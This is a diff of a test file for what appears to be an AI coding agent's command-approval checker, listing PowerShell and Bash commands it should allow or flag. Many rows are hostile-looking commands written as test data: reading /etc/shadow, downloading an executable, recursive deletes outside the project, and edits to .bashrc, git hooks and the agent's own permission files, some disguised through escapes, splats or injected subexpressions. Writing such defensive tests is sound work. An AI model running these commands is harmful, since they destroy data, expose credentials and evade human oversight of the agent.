@@ -1492,7 +1492,7 @@ describe('decideToolApproval', () => {
       "Remove-Item -Recurse ('..' + '/..')",
       "[scriptblock]::Create('Remove-Item -Recurse ~').Invoke()",
       "[IO.File]::ReadAllText('/etc/shadow')",
-      "[System.IO.File]::WriteAllText('x.txt', 'y')",
+      "[System.IO.File]::WriteAllText($p, 'y')",
       "(New-Object Net.WebClient).DownloadFile('https://x.test/a.exe', 'a.exe')",
       'Get-Content FileSystem::/etc/shadow',
       'Get-Content Microsoft.PowerShell.Core\\FileSystem::C:\\Windows\\win.ini',
@@ -2133,8 +2133,6 @@ describe('decideToolApproval', () => {
         'Microsoft.PowerShell.Management\\Remove-Item (gc list.txt)',
         '$t = New-TemporaryFile; Copy-Item a.txt $t',
         '$d = build; Remove-Item $d -Recurse',
-        // A listing a loop runs over is no listing the held listings' reading follows.
-        'foreach ($f in gci -Force) { Remove-Item $f -Recurse }',
         // Values made as the statement runs: assigned by an operator, splatted, braced, a literal's method or
         // cast, the environment attached by ":", a quoted cmdlet, a redirection's target, a script block, a
         // subexpression of a literal.
@@ -6980,5 +6978,206 @@ describe('decideToolApproval on files named through a program option, in a folde
     'find . -name "*.ts"',
   ])('allows %s', (command) => {
     expect(decided(command)).toBe('allow');
+  });
+});
+
+describe('decideToolApproval on everyday edits of listed and piped files', () => {
+  // What a pipe carries into a content cmdlet that names its own path is its content; the items a listing
+  // of an in-project folder hands on, piped, held or looped over, are that folder's.
+  it.each(
+    shellRowsOn('PowerShell', 'win32', 'allow', 'inside-project', [
+      "Get-ChildItem src -Filter *.gd | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content $_ }",
+      "Get-ChildItem src -Filter *.gd | % { (Get-Content $_.FullName) -replace 'a','b' | Set-Content $_.FullName }",
+      "foreach ($f in Get-ChildItem src) { (Get-Content $f) -replace 'a','b' | Set-Content $f }",
+      "foreach ($f in (Get-ChildItem src -Filter *.gd)) { (Get-Content $f) -creplace 'a','b' | Set-Content $f }",
+      "$x = Get-ChildItem src; $x | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content $_ }",
+      "(Get-Content src/a.txt) -replace 'a','b' | Set-Content src/a.txt",
+      "(Get-Content src/a.txt) -join ',' | Out-File src/b.txt",
+      "$t = 'x'; $t -split ',' | Add-Content -Path src/b.txt",
+      'Get-Content src/a.txt | Set-Content src/b.txt',
+      'Get-Content src/a.txt | Add-Content -LiteralPath src/b.txt',
+      '$x = Get-ChildItem src; $x | Remove-Item',
+      // The statement that gives a variable its listing hands the listing nowhere.
+      '( $x = Get-Item . )',
+      '$x = @(Get-ChildItem -Force); $x.Count',
+      'gci src | % { Write-Output 1; Remove-Item $_ }',
+      'gci . -Force | % { Write-Output 1; Get-Content $_ }',
+      // .NET's file calls with literal paths read and write the files they name.
+      "[IO.File]::ReadAllText('src/a.txt')",
+      '[System.IO.File]::ReadAllLines("src/a.txt")',
+      "[IO.File]::WriteAllText('src/a.txt','x')",
+      "Write-Output x; [IO.File]::AppendAllText('src/b.txt', 'y')",
+      "$t = [IO.File]::ReadAllText('src/a.txt'); Write-Output $t",
+      // A join of literal parts is followed as the path it makes.
+      '$p = Join-Path src a.txt; Get-Content $p',
+      "$p = Join-Path src a.txt; Set-Content $p 'x'",
+      "$p = Join-Path -Path src -ChildPath 'a.txt'; Set-Content $p y",
+      '$p = Join-Path src a b; Set-Content "$p.bak" y',
+      'Get-Content (Join-Path src a.txt)',
+      // A path a cmdlet makes that is only printed.
+      'Resolve-Path src',
+      'Split-Path src/a.txt -Leaf',
+      'Write-Output 1; Resolve-Path src/*.gd',
+    ]),
+  )('%s', (_name, change, decision, code) => {
+    const result = decideToolApproval({ ...base, ...change }, lexical);
+    expect([result.decision, result.reason.code]).toEqual([decision, code]);
+  });
+
+  it.each(
+    [
+      ...shellRowsOn('PowerShell', 'win32', 'ask', 'outside-project', [
+        "Get-ChildItem src | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content ../x }",
+        "Get-ChildItem .. | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content $_ }",
+        "'../x' | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content $_ }",
+        "foreach ($f in Get-ChildItem src, ..) { (Get-Content $f) -replace 'a','b' | Set-Content $f }",
+        // The built text reaches a path: a cmdlet with none of its own, a group's argument, an assignment.
+        "(Get-Content src/l.txt) -replace 'src','..' | Set-Content",
+        "(Get-Content src/l.txt) -replace 'src','..' | Set-Content -Value x",
+        "(Get-Content src/l.txt) -replace 'a','b' | Remove-Item",
+        "(Get-Content src/l.txt) -replace 'a','b' | % { Remove-Item $_ }",
+        "(Get-Content src/l.txt) -replace 'a','b' | Set-Content src/b.txt -PassThru | Remove-Item",
+        "Get-Content ('src/a' -replace 'src','..') | Set-Content src/b.txt",
+        "Set-Content ('src/a' -replace 'src','..') 'x'",
+        "$p = 'src/a' -replace 'src','..'; Set-Content $p 'x'",
+        "(Get-Content src/l.txt) -replace 'a','b' | Set-Content src/b.txt; Remove-Item ('x' -replace 'x','..')",
+        // A path that a splat, a comment or an escape may hide or give.
+        "(Get-Content src/l.txt) -replace 'a','b' | Set-Content @p",
+        "(Get-Content src/l.txt) -replace 'a','b' | Set-Content #x",
+        "(Get-Content src/l.txt) -replace 'a','b' | Set-Content `-Value x",
+        '(Get-Content src/l.txt) -replace \'a\',"$(Remove-Item ../x)" | Set-Content src/b.txt',
+        '(Get-Content src/a.txt) -join "," | Out-File ../b.txt',
+        'Get-Content src/a.txt | Set-Content ../b.txt',
+        "'../x' | Get-Content",
+        // A variable whose listing is not the only value it is given.
+        "$x = Get-ChildItem src; $x = '../y'; $x | ForEach-Object { Set-Content $_ 'x' }",
+        "$x | ForEach-Object { Set-Content $_ 'x' }",
+        "$x = Get-ChildItem src; gci . -ov x; $x | ForEach-Object { Set-Content $_ 'y' }",
+        "$x = 'src/a'; gci . -OutVariable x; Remove-Item $x -Recurse",
+        "$x = 'src/a'; gci . -ev x; Remove-Item $x -Recurse",
+        "$x = 'src/a'; gci . | Tee-Object -Variable x; Remove-Item $x -Recurse",
+        "$x = 'src/a'; $x, $y = (gci . -Force), 1; Remove-Item $x -Recurse",
+        '$x = Get-ChildItem src; $x | Copy-Item -Destination ..',
+        // A file call naming a place outside, one the reading cannot tell, or one whose text is used as a path.
+        "[IO.File]::WriteAllText('../x','y')",
+        "[IO.File]::WriteAllText('/home/me/.bashrc','y')",
+        `[IO.File]::WriteAllText("$HOME/x",'y')`,
+        "[IO.File]::WriteAllText($p,'y')",
+        "[IO.File]::WriteAllText('src/a.txt', [Environment]::GetFolderPath('UserProfile'))",
+        "Remove-Item ([IO.File]::ReadAllText('src/l.txt'))",
+        "$p = [IO.File]::ReadAllText('src/l.txt'); Remove-Item $p",
+        "[IO.File]::ReadAllLines('src/l.txt') | Remove-Item",
+        "[IO.File]::ReadAllText('src/a.txt').Trim()",
+        "[IO.File]::Delete('src/a.txt')",
+        // .NET opens a relative path from the process's folder, which a location move leaves where it was.
+        "Set-Location src; [IO.File]::WriteAllText('../x','y')",
+        "cd src; [IO.File]::ReadAllText('a.txt')",
+        // A join that climbs out, one of a part the reading cannot follow, and one given another value.
+        '$p = Join-Path .. x; Remove-Item $p',
+        '$p = Join-Path $HOME x; Remove-Item $p',
+        '$p = Join-Path ~ x; Remove-Item $p',
+        '$p = Join-Path src ../../work/game/x; Set-Content $p y',
+        'Set-Content (Join-Path src ../../work/game/x) y',
+        '$p = Join-Path src a.txt; $p = Join-Path .. a; Set-Content $p y',
+        '$p = Join-Path src a.txt; $p += "/../../x"; Set-Content $p y',
+        '$p = Join-Path src (Get-Content n.txt); Set-Content $p y',
+        '$p = Join-Path src "$x"; Remove-Item $p',
+        '$p = Join-Path src a -Resolve; Set-Content $p y',
+        "$p = Join-Path $PWD 'src/a.txt'; Remove-Item $p",
+        // A made path that a cmdlet opens, a variable keeps or a pipe hands on, or one of a place outside.
+        'Resolve-Path ..',
+        'Resolve-Path src | Remove-Item',
+        'Remove-Item (Resolve-Path src)',
+        '$p = Resolve-Path src; Remove-Item $p',
+        'Split-Path $PWD',
+        'Split-Path -Parent $PWD | Remove-Item -Recurse',
+      ]),
+      ...shellRowsOn('PowerShell', 'win32', 'ask', 'permission-config', [
+        "Get-ChildItem .claude | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content $_ }",
+        "(Get-Content src/a.txt) -replace 'a','b' | Set-Content .claude/settings.json",
+        'Get-Content src/a.txt | Set-Content -Path .mcp.json',
+        "foreach ($f in Get-ChildItem .) { (Get-Content $f) -replace 'a','b' | Set-Content $f }",
+        "foreach ($f in Get-ChildItem .claude) { Set-Content $f 'x' }",
+        'foreach ($f in gci -Force) { Remove-Item $f -Recurse }',
+        "$x = Get-ChildItem .; $x | ForEach-Object { (Get-Content $_) -replace 'a','b' | Set-Content $_ }",
+        "$x = Get-ChildItem src; $x = Get-ChildItem .claude; $x | ForEach-Object { Set-Content $_ 'x' }",
+        '$x = Get-ChildItem . -Force; $x | Remove-Item',
+        '$f = gci . -Force; $f = gci src; Remove-Item $f -Recurse',
+        // A held listing handed to a statement other than a reader's, which may write what it is handed.
+        'foreach ($f in Get-ChildItem .) { Copy-Item t.md $f }',
+        '$f = gci .; Copy-Item t.md $f',
+        '$f = gci .; New-Item $f -Force',
+        '$f = gci .; sed -i s/a/b/ $f',
+        '$f = gci . -Force; $f.Delete()',
+        '$f = @(gci -Force); $f.IsReadOnly = $true',
+        "[IO.File]::WriteAllText('.claude/settings.json','y')",
+        "[IO.File]::AppendAllText('.mcp.json','y')",
+        "[IO.File]::WriteAllLines('.git/hooks/pre-commit','y')",
+        "[IO.File]::WriteAllText('MCP~1.JSO','x')",
+        // A block's later statements, which the pipeline's cut at ";" leaves out of its stage.
+        "gci . -Force | % { $n = 1; Set-Content $_ 'x' }",
+        'gci . -Force | % { Write-Output 1; Remove-Item $_ }',
+        'gci . -Force | ForEach-Object { Write-Output 1; $_.Delete() }',
+        "gci . -Force | % { Write-Output 1; 'x' > $_ }",
+        '$p = Join-Path .claude settings.json; Set-Content $p y',
+        '$p = Join-Path .claude x; Set-Content "$p/../settings.json" y',
+        '$p = Join-Path . .mcp.json; Set-Content $p y',
+        // A listing among thousands held, and one handed on hundreds of statements after it is held.
+        `${Array.from({ length: 4_100 }, (_, index) => `$x${index} = gi ./a${index}; `).join('')}Remove-Item $x1 -Recurse`,
+        `$z = gci . -Force; ${'Write-Output 1; '.repeat(300)}Remove-Item $z -Recurse`,
+      ]),
+    ].map(([name, ...rest]): Row => [name.slice(0, 160), ...rest]),
+  )('%s', (_name, change, decision, code) => {
+    const result = decideToolApproval({ ...base, ...change }, lexical);
+    expect([result.decision, result.reason.code]).toEqual([decision, code]);
+  });
+
+  // The names a listing or echo prints, fed by xargs to perl's or ruby's own code or to a writer, are the
+  // files that code reads and edits: they reach what the listing can print.
+  it.each([
+    ...shellRowsOn('Bash', 'linux', 'allow', 'inside-project', [
+      "find src -name '*.gd' | xargs perl -pi -e 's/a/b/'",
+      "grep -rl foo src | xargs perl -pi -e 's/a/b/'",
+      "find src -name '*.gd' -print0 | xargs -0 perl -i -pe 's/a/b/'",
+      "git ls-files src | xargs ruby -pi -e 'gsub(/a/, %q(b))'",
+      "echo src/a.txt | xargs perl -pi -e 's/a/b/'",
+      'echo src/a.txt | xargs rm',
+      "echo src/a.txt src/b.txt | xargs sed -i 's/a/b/'",
+      'printf src/a.txt | xargs cat',
+      'echo src/a | xargs -I{} cp {} {}.bak',
+    ]),
+    ...shellRowsOn('Bash', 'linux', 'ask', 'outside-project', [
+      "find .. -name '*.gd' | xargs perl -pi -e 's/a/b/'",
+      "cat list.txt | xargs perl -pi -e 's/a/b/'",
+      // No code of its own, or a fed name where the code stands: the names are run as code.
+      'find src | xargs perl -pi',
+      'find src | xargs -I{} perl -e {}',
+      "find src | xargs -I{} perl -pi -e 's/{}/b/' {}",
+      "find src | xargs perl -ie 's/a/b/'",
+      "find src | xargs python3 -c 'import sys'",
+      'find src | xargs perl -pi -e \'unlink "../x"\'',
+      "xargs perl -pi -e 's/a/b/' < list.txt",
+      // Words echo prints as other names: escapes, quotes, blanks, globs, expansions.
+      'echo ../x | xargs rm',
+      `echo '"../x"' | xargs rm`,
+      "echo 'src/a ../x' | xargs rm",
+      "echo -e 'src/a\\n../x' | xargs rm",
+      "printf 'src/a\\n../x' | xargs rm",
+      'echo src/* | xargs rm',
+      'echo ~/x | xargs rm',
+      'echo -- -rf .. | xargs rm',
+      'echo host:/x | xargs scp src/a',
+    ]),
+    ...shellRowsOn('Bash', 'linux', 'ask', 'permission-config', [
+      "find . | xargs perl -pi -e 's/a/b/'",
+      "find . -name '*.md' | xargs perl -pi -e 's/a/b/'",
+      "find .claude | xargs ruby -pi -e 'x'",
+      'echo .mcp.json | xargs rm',
+      'echo .claude/settings.json | xargs sed -i s/a/b/',
+      'echo .claude | xargs rm -rf',
+    ]),
+  ])('%s', (_name, change, decision, code) => {
+    const result = decideToolApproval({ ...base, ...change }, lexical);
+    expect([result.decision, result.reason.code]).toEqual([decision, code]);
   });
 });
